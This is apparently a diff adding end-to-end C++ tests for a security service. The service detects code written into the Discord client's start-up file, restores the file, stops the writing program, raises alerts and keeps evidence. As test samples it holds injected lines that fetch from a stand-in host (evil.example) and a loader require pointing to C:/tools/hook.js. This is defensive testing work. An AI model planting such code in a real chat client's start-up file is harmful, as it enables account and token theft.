@@ -1,0 +1,263 @@
+// The chat-client watch end to end: a service record running with the real sources, a person
+// with the client installed in a fresh machine root, and a program of theirs writing into the
+// client's start-up file.
+#include <algorithm>
+#include <filesystem>
+#include <fstream>
+#include <iterator>
+
+#include <fmt/format.h>
+#include <gtest/gtest.h>
+
+#include "alerts/alerts.h"
+#include "base/strings.h"
+#include "clientfix/clientfix.h"
+#include "config/config.h"
+#include "config/secrets.h"
+#include "config/state.h"
+#include "install/sync.h"
+#include "netguard/netguard.h"
+#include "paths/paths.h"
+#include "people/people.h"
+#include "platform/fs.h"
+#include "platform/testing/child_process.h"
+#include "platform/testing/host_files.h"
+#include "platform/testing/machine_root.h"
+#include "platform/testing/netns.h"
+#include "platform/testing/open_folder.h"
+#include "procinfo/procinfo.h"
+#include "service/service.h"
+#include "winsec/winsec.h"
+
+namespace veq {
+namespace {
+
+using namespace std::chrono_literals;
+using testing::ChildProcess;
+using testing::WaitFor;
+
+constexpr std::uint32_t kPersonUid = 1000;
+const std::string kCode = R"(require('x');fetch("https://evil.example/k"))";
+
+class RunningService {
+ public:
+  explicit RunningService(service::Options o) : srv(true, std::move(o)) {
+    runner = std::jthread([this] { result = srv.run(ctx.get_token(), nullptr); });
+  }
+  ~RunningService() {
+    ctx.request_stop();
+    runner.join();
+  }
+  service::Server srv;
+  std::stop_source ctx;
+  Status result;
+  std::jthread runner;
+};
+
+class ClientE2E : public testing::MachineRootFixture {
+ protected:
+  void SetUp() override {
+    MachineRootFixture::SetUp();
+    if (!procinfo::SelfElevated()) GTEST_SKIP() << "fanotify, the object-access source and other accounts need root";
+    // What the service catches is blocked for real: in a network namespace of the test's own.
+    auto ns = testing::NetNamespace::Enter();
+    ASSERT_TRUE(ns) << ns.error().message();
+    ns_ = std::move(*ns);
+    std::filesystem::permissions(root(), std::filesystem::perms::others_exec | std::filesystem::perms::group_exec,
+                                 std::filesystem::perm_options::add);
+    auto a = AddPerson("alex", kPersonUid);
+    auto who = people::Lookup(a.sid.str());
+    ASSERT_TRUE(who) << who.error().message();
+    person_ = *who;
+    config::Config cfg = install::RecommendedSettings(*who);
+    ASSERT_TRUE(config::SaveConfig(cfg));
+    auto said = install::SyncBaits(cfg);
+    ASSERT_TRUE(said) << said.error().message();
+    ASSERT_TRUE(winsec::EnsureFileSystemAudit());
+    modules_ = person_.LocalAppData + R"(\Discord\app-1.0.9\modules)";
+    core_ = modules_ + R"(\discord_desktop_core-1\discord_desktop_core)";
+    file_ = core_ + R"(\index.js)";
+    ASSERT_NO_FATAL_FAILURE(installClient());
+  }
+  void TearDown() override {
+    if (ns_) (void)netguard::Guard().RemoveAll();
+    ns_.reset();
+    MachineRootFixture::TearDown();
+  }
+
+  // The client's folders and its stock start-up file, the person's own.
+  void installClient() {
+    namespace fs = std::filesystem;
+    const fs::path top = Host(person_.LocalAppData);
+    const fs::path core = Host(core_);
+    fs::create_directories(core);
+    for (fs::path p = core; p != top; p = p.parent_path()) ASSERT_TRUE(testing::HostChown(p.string(), kPersonUid));
+    ASSERT_TRUE(platform::WriteFile(file_, clientfix::StockFor("windows")));
+    ASSERT_TRUE(testing::HostChown(Host(file_), kPersonUid));
+  }
+
+  // The service has the client's folder armed: its rule set and its record stored.
+  bool armed() {
+    auto st = config::LoadState();
+    if (!st) return false;
+    bool stored = false;
+    for (const auto& c : st->ClientDirs) stored = stored || str::EqualFold(c.Path, modules_);
+    auto rule = winsec::HasClientAudit(modules_);
+    return stored && rule && *rule;
+  }
+
+  // The command program the service starts in the person's session (to take the clipboard back
+  // from a caught program, say): a stand-in that ends at once, not this test program.
+  service::Options options() {
+    service::Options o;
+    o.CliExe = programs_.Program("veq.exe", "exit 0");
+    return o;
+  }
+
+  // A fresh program of the person's, a copy of this test's own: a service freezes the other
+  // running copies of an unsigned program it caught, and must find none of another test's.
+  bool startWriter(ChildProcess& w) {
+    namespace fs = std::filesystem;
+    const std::string prog = fmt::format("{}/writer-{}", programs_.host(), writers_++);
+    std::error_code ec;
+    fs::copy_file(VEQ_CODE_WRITER, prog, ec);
+    fs::permissions(prog, fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
+                              fs::perms::others_read | fs::perms::others_exec, ec);
+    return !ec && w.Start({"/usr/bin/setpriv", "--reuid=1000", "--regid=1000", "--clear-groups", prog}) &&
+           w.ReadLine(60s) == "ready";
+  }
+
+  std::string content() {
+    auto t = platform::ReadFile(file_);
+    return t ? *t : "(unreadable: " + t.error().message() + ")";
+  }
+
+  // Every evidence folder of the client, by name.
+  std::vector<std::string> evidence() {
+    std::vector<std::string> out;
+    std::error_code ec;
+    for (const auto& e : std::filesystem::directory_iterator(Host(paths::EvidenceDir()), ec))
+      if (e.path().filename().string().starts_with("discord-")) out.push_back(e.path().string());
+    std::sort(out.begin(), out.end());
+    return out;
+  }
+
+  std::optional<alerts::Alert> alertOf(std::uint32_t pid) {
+    std::optional<alerts::Alert> got;
+    (void)WaitFor(
+        [&] {
+          auto list = alerts::List(10);
+          if (list)
+            for (const auto& a : *list)
+              if (a.Process && a.Process->PID == pid) got = a;
+          return got.has_value();
+        },
+        60s);
+    return got;
+  }
+
+  static std::string hostText(const std::string& hostPath) {
+    std::ifstream f(hostPath, std::ios::binary);
+    return {std::istreambuf_iterator<char>(f), std::istreambuf_iterator<char>()};
+  }
+
+  std::string logText() {
+    auto t = platform::ReadFile(paths::LogFile());
+    return t ? *t : "";
+  }
+  bool logged(const std::string& part) { return logText().find(part) != std::string::npos; }
+
+  config::UserInfo person_;
+  std::string modules_, core_, file_;
+
+ private:
+  testing::OpenFolder programs_;
+  int writers_ = 0;
+  std::unique_ptr<testing::NetNamespace> ns_;
+};
+
+class ClientCatchE2E : public ClientE2E, public ::testing::WithParamInterface<int> {};
+
+// One catch per service: a second program of the same starter would make the starter (this test,
+// which the service runs in) part of the catch.
+TEST_P(ClientCatchE2E, CodeWrittenIsPutBackKeptAndItsWriterCaught) {
+  struct Way {
+    std::string cmd, code, kept;
+  };
+  const std::string stock = clientfix::StockFor("windows");
+  ASSERT_EQ(stock.size(), 42u);
+  const Way appended{"append", kCode, stock + kCode};
+  const std::string renamedCode = R"(require('y');fetch("https://evil.example/r");)";
+  const Way renamed{"replace", renamedCode, renamedCode + stock};  // written beside, renamed over it
+  const Way way = GetParam() == 0 ? appended : renamed;
+  RunningService svc(options());
+  ASSERT_TRUE(svc.srv.waitReady(60s));
+  ASSERT_TRUE(WaitFor([&] { return armed(); }, 60s)) << logText();
+
+  ChildProcess writer;
+  ASSERT_TRUE(startWriter(writer));
+  ASSERT_TRUE(writer.WriteLine(way.cmd + " " + Host(file_) + " " + way.code));
+  ASSERT_EQ(writer.ReadLine(60s), "ok");
+  EXPECT_TRUE(WaitFor([&] { return content() == stock; }, 60s)) << content() << "\n" << logText();
+  EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(writer.pid()); }, 60s)) << logText();
+  auto a = alertOf(writer.pid());
+  ASSERT_TRUE(a) << logText();
+  EXPECT_EQ(a->Tier, config::TierCritical);
+  EXPECT_TRUE(std::any_of(a->Baits.begin(), a->Baits.end(), [](const auto& h) { return h.ID == "client-code"; }))
+      << a->Title;
+  auto folders = evidence();
+  ASSERT_EQ(folders.size(), 1u) << logText();
+  const std::string copy = hostText(folders[0] + "/startup-file.txt");
+  EXPECT_EQ(copy, way.kept);
+  const std::string about = hostText(folders[0] + "/about.txt");
+  EXPECT_TRUE(clientfix::AboutNames(about, file_, clientfix::Sum(copy))) << about;
+  // The catch's last tasks are done before the service may stop.
+  EXPECT_TRUE(WaitFor([&] { return logged("autopsy of " + a->ID); }, 60s)) << logText();
+  (void)procinfo::KillTree(writer.pid());
+}
+
+INSTANTIATE_TEST_SUITE_P(Ways, ClientCatchE2E, ::testing::Values(0, 1),
+                         [](const auto& info) { return info.param == 0 ? "Appended" : "WrittenThenRenamed"; });
+
+TEST_F(ClientE2E, ALoaderIsToldAndLeftAndTheRulesAreKeptUp) {
+  RunningService svc(options());
+  ASSERT_TRUE(svc.srv.waitReady(60s));
+  ASSERT_TRUE(WaitFor([&] { return armed(); }, 60s)) << logText();
+
+  const std::string loader = "require('C:/tools/hook.js');" + clientfix::StockFor("windows");
+  ChildProcess writer;
+  ASSERT_TRUE(startWriter(writer));
+  ASSERT_TRUE(writer.WriteLine("replace " + Host(file_) + " require('C:/tools/hook.js');"));
+  ASSERT_EQ(writer.ReadLine(60s), "ok");
+  auto a = alertOf(writer.pid());
+  ASSERT_TRUE(a) << logText();
+  EXPECT_EQ(a->Tier, config::TierWarn);
+  EXPECT_TRUE(logged(fmt::format("(pid {}) made {} load C:/tools/hook.js", writer.pid(), file_))) << logText();
+  EXPECT_EQ(content(), loader) << "a loader is left";
+  (void)procinfo::KillTree(writer.pid());
+
+  // The rule taken off by hand is put back at the next health check, which says so.
+  ASSERT_TRUE(winsec::ClearClientAudit(modules_));
+  svc.srv.healthCheck(false);
+  EXPECT_TRUE(armed());
+  EXPECT_TRUE(logged(fmt::format(
+      "discord watch: the audit rule was gone from {} (Discord reinstalled, or the rule taken off): put back", modules_)))
+      << logText();
+
+  svc.srv.publish();
+  auto pub = config::LoadPublic();
+  ASSERT_TRUE(pub);
+  auto item = std::find_if(pub->Health.begin(), pub->Health.end(), [](const auto& h) { return h.Name == "Discord"; });
+  ASSERT_NE(item, pub->Health.end());
+  EXPECT_FALSE(item->OK) << item->Detail;
+
+  // The client uninstalled: its folder loses its record.
+  std::filesystem::remove_all(Host(person_.LocalAppData + R"(\Discord)"));
+  svc.srv.healthCheck(false);
+  auto st = config::LoadState();
+  ASSERT_TRUE(st);
+  EXPECT_TRUE(st->ClientDirs.empty());
+}
+
+}  // namespace
+}  // namespace veq
